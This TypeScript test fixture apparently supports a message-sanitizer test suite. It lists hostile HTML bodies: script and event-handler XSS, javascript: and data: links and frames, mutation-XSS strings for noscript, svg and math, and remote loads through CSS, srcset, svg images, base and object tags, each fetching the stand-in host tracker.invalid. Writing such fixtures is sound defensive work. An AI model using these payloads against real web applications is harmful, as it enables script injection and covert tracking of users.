/**
 * Hostile message bodies, one per way a body could try to run, load or navigate. Every script sets the
 * marker `window.__pwned`, tries to post to the app, to fetch and to open a dialog; every remote address
 * points at the tracker host.
 */
export const trackerHost = 'tracker.invalid';
/**
 * Has no trailing slash, so entries append their own path; the invalid top-level domain is
 * reserved and never resolves in public DNS.
 */
const t = `https://${trackerHost}`;
/**
 * The marker is set first, and each later step has its own try, so a throw from postMessage does
 * not keep fetch or alert from being tried. The text must stay free of double quotes, spaces and
 * angle brackets: it is placed inside double-quoted attributes and also as an unquoted onerror
 * value, which a space or a closing bracket would cut short.
 */
const payload = `window.__pwned=1;try{parent.postMessage({pwned:1},'*')}catch(e){};try{fetch('${t}/f')}catch(e){};try{alert(1)}catch(e){}`;

export interface HostileMessage {
  readonly name: string;
  /**
   * Kept malformed where the case depends on it, such as unclosed elements; tidying the markup
   * would change how a parser reads it.
   */
  readonly html: string;
}

/**
 * Remote paths differ between references, so a request tells which one got through: /esc.png comes
 * from the style attribute, /esc2.png from the style element. Some entries carry no payload and
 * show only by a request or a navigation. The mxss entries rely on markup that parses differently
 * by context: with scripting off, the noscript title attribute swallows the img, while with
 * scripting on the noscript text ends at the first closing tag and the img becomes a real element.
 * Doubled backslashes in the escaped CSS reach the parser as single ones.
 */
export const hostileMessages: readonly HostileMessage[] = [
  { name: 'script element', html: `<p>hi</p><script>${payload}</script>` },
  { name: 'script with a src', html: `<script src="${t}/s.js"></script>` },
  { name: 'onerror handler', html: `<img src="x" onerror="${payload}">` },
  { name: 'onload handler', html: `<body onload="${payload}"><svg onload="${payload}"></svg>` },
  {
    name: 'svg script and handlers',
    html: `<svg><script>${payload}</script><a xlink:href="javascript:${payload}"><circle r="9"/></a><animate onbegin="${payload}" attributeName="x" dur="1s"/></svg>`,
  },
  { name: 'javascript link', html: `<a id="l" href="javascript:${payload}">tap</a>` },
  { name: 'data link', html: `<a id="l" href="data:text/html,<script>${payload}</script>">tap</a>` },
  {
    name: 'javascript and data frames',
    html: `<iframe src="javascript:${payload}"></iframe><iframe src="data:text/html,<script>${payload}</script>"></iframe><frameset><frame src="${t}/fr"></frameset>`,
  },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${t}/refresh">` },
  {
    name: 'self-submitting form',
    html: `<form id="f" action="${t}/form" method="post"><input name="a" value="b" autofocus onfocus="this.form.submit()"></form><script>document.getElementById('f').submit()</script>`,
  },
  {
    name: 'nested srcdoc frame',
    html: `<iframe srcdoc="<script>${payload.replaceAll('"', '&quot;')}</script>"></iframe>`,
  },
  {
    name: 'css url plain',
    html: `<div style="background:url(${t}/bg.png)">x</div><style>p{background-image:url('${t}/p.png')}</style><p>y</p>`,
  },
  {
    name: 'css url escaped',
    html: `<div style="background:\\75\\72\\6c(${t}/esc.png)">x</div><style>div{background:\\75 rl("${t}/esc2.png")}</style>`,
  },
  { name: 'css import', html: `<style>@import url(${t}/i.css); @import "${t}/i2.css";</style><p>z</p>` },
  {
    name: 'css font-face',
    html: `<style>@font-face{font-family:x;src:url(${t}/font.woff)} p{font-family:x}</style><p>z</p>`,
  },
  {
    name: 'srcset',
    html: `<img srcset="${t}/a.png 1x, ${t}/b.png 2x"><picture><source srcset="${t}/c.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>`,
  },
  {
    name: 'svg image',
    html: `<svg><image href="${t}/svg.png" width="10" height="10"/><image xlink:href="${t}/svg2.png"/></svg>`,
  },
  {
    name: 'svg feImage',
    html: `<svg><filter id="f"><feImage href="${t}/fe.png"/></filter><rect filter="url(#f)" width="9" height="9"/></svg>`,
  },
  {
    name: 'mxss noscript',
    html: `<noscript><p title="</noscript><img src=x onerror=${payload}>"></noscript>`,
  },
  { name: 'mxss svg style', html: `<svg></p><style><a id="</style><img src=1 onerror=${payload}>">` },
  {
    name: 'mxss math',
    html: `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${payload}&gt;">`,
  },
  {
    name: 'raw remote src without externals',
    html: `<img src="${t}/raw.png"><img src="http://${trackerHost}/raw2.png"><video poster="${t}/poster.png"></video><table background="${t}/tb.png"><tr><td>x</td></tr></table>`,
  },
  {
    name: 'base and link',
    html: `<base href="${t}/"><link rel="stylesheet" href="${t}/l.css"><a id="l" href="page">relative</a>`,
  },
  { name: 'object and embed', html: `<object data="${t}/o.swf"></object><embed src="${t}/e.swf">` },
];
